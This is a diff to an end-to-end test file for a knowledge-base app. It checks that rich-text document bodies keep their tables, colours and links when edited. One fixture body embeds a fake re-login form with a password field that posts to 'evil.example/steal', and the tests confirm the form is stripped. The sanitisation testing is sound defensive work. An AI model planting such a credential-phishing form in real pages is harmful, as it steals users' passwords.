@@ -10,18 +10,30 @@ const DETAIL = '[data-route="pages/knowledge/detail"]'
 describe('knowledge base', () => {
   const s = useBrowser()
 
-  /** Opens the detail of document 301 with the given stored body and attachments. */
-  async function showStored(content: string, annex: unknown[] = []) {
+  /**
+   * Opens a page of document 301 (the detail, or the form with `add?id=301`) with the given stored
+   * body and attachments; `times` replies are given so, the later reads get the demo's document.
+   */
+  async function showStored(content: string, annex: unknown[] = [], route = 'detail', times = 1) {
     const token = await s.signIn()
     await s.script('workbench/knowledge/detail/301', {
+      times,
       body: {
         code: 200,
         message: 'ok',
-        data: { title: '存档文档', content, annex, comment: [], operate: 1 },
+        data: {
+          title: '存档文档',
+          categories_id: 1,
+          cate_title: '产品手册',
+          content,
+          annex,
+          comment: [],
+          operate: 1,
+        },
       },
     })
     await s.open({
-      entry: 'pages/knowledge/detail?id=301',
+      entry: `pages/knowledge/${route}?id=301`,
       storage: { token, userinfo: { id: 1, name: '演示用户' } },
     })
   }
@@ -181,5 +193,76 @@ describe('knowledge base', () => {
     ])
     expect(await tab.title()).not.toContain('TOKEN')
     await tab.close()
+  })
+
+  // A body as the company's web client writes one, with a stored form that must not come back.
+  const WEB_BODY =
+    '<p style="text-align: center"><strong>交换机端口说明</strong></p>' +
+    '<table><tbody><tr><td>型号</td><td>端口</td></tr><tr><td>A1</td><td>9100</td></tr></tbody></table>' +
+    '<p>注意<span style="color: rgb(255, 0, 0)">红色</span>的<mark>高亮</mark>，详见<a href="https://example.com/manual">说明书</a>。</p>' +
+    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>重新登录</button></form>'
+
+  /** Saves the form; the body of the update it sent. */
+  const saveForm = async () => {
+    const updates = () => s.requests('workbench/knowledge/update')
+    const before = updates().length
+    await unmasked(s.page)
+    await s.page.tap('[data-test="titlebar-btn-0"]:visible')
+    await expect.poll(() => updates().length).toBe(before + 1)
+    return String(updates().at(-1)!.body.content)
+  }
+
+  it('an untouched stored body is sent back as it came, after typing undone and a blur', async () => {
+    await showStored(WEB_BODY, [], 'add')
+    const { page } = s
+    const area = page.locator(`${FORM} [data-test="editor-area"] .tiptap`)
+    await expect.poll(() => area.locator('tr').count()).toBe(2)
+    await area.locator('td', { hasText: '9100' }).tap()
+    await page.keyboard.press('End')
+    await page.keyboard.insertText('字')
+    await expect.poll(() => area.locator('td', { hasText: '9100字' }).count()).toBe(1)
+    await page.keyboard.press('Backspace')
+    await page.tap(`${FORM} [data-test="field-title"] input`)
+    expect(await saveForm()).toBe(WEB_BODY)
+  })
+
+  it('a web-written body keeps its table, alignment, colour, highlight and link after one word is edited, and loses its form', async () => {
+    await showStored(WEB_BODY, [], 'detail', 2)
+    const { page } = s
+    const shown = page.locator(`${DETAIL} [data-test="doc-body"]`)
+    const whole = async (where: typeof shown) => {
+      expect(await where.locator('tr').count()).toBe(2)
+      expect(
+        await where
+          .locator('p')
+          .first()
+          .evaluate((e) => getComputedStyle(e).textAlign),
+      ).toBe('center')
+      expect(await where.locator('span').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(255, 0, 0)')
+      expect(await where.locator('mark').textContent()).toBe('高亮')
+      expect(await where.locator('a').getAttribute('href')).toBe('https://example.com/manual')
+      expect(await where.locator('form, input, button').count()).toBe(0)
+    }
+    await expect.poll(() => shown.locator('tr').count()).toBe(2)
+    await whole(shown)
+
+    await page.tap(`${DETAIL} [data-test="nav-more"]`)
+    await tapUntil(page, `${DETAIL} [data-test="menu-edit"]`, `${FORM} [data-test="editor-area"] .tiptap`)
+    const area = page.locator(`${FORM} [data-test="editor-area"] .tiptap`)
+    await expect.poll(() => area.locator('tr').count()).toBe(2)
+    await whole(area)
+    await area.locator('td', { hasText: 'A1' }).tap()
+    await page.keyboard.press('End')
+    await page.keyboard.insertText('-B')
+    await expect.poll(() => area.locator('td', { hasText: 'A1-B' }).count()).toBe(1)
+    const sent = await saveForm()
+    expect(sent).toContain('A1-B')
+    expect(sent).not.toMatch(/<(form|input|button)\b/)
+
+    // Back on the detail, which reads the saved document again.
+    await expect.poll(() => page.locator(FORM).count()).toBe(0)
+    await expect.poll(() => shown.textContent()).toContain('A1-B')
+    await whole(shown)
+    await s.shot('knowledge-web-body')
   })
 })
